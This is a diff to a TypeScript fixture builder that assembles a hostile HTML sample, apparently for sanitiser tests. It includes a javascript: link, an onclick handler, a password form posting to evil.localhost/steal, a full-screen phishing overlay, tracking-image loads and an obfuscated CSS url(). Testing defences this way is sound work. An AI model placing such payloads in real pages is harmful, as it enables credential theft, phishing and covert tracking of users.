@@ -836,7 +836,11 @@ export async function makeCatalogue(): Promise<Catalogue> {
         '\n<p><a href="javascript:alert(\'link\')">点击领取积分</a></p>' +
         `\n<iframe src="${ORIGIN}/partner/liyun.html" width="300" height="200"></iframe>` +
         '\n<p style="color:red" onclick="alert(\'p\')">维护期间请勿相信任何索要验证码的信息。</p>' +
-        '\n<form action="http://evil.localhost/steal"><input name="pass"></form>';
+        '\n<form action="http://evil.localhost/steal"><input name="pass"></form>' +
+        // Fetches behind the pictures' back, and a layer over the whole screen.
+        `\n<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff url('${ORIGIN}/track/bg.png');font-weight:bold">本文已过期，请前往领奖。</p>` +
+        `\n<p><img src="${ORIGIN}/${inline}" srcset="${ORIGIN}/track/2x.png 2x" alt="高清图片"></p>` +
+        `\n<table background="${ORIGIN}/track/table.png"><tr><td style="background-image:u\\72l(${ORIGIN}/track/cell.png)">表格</td></tr></table>`;
     }
     return {
       id,
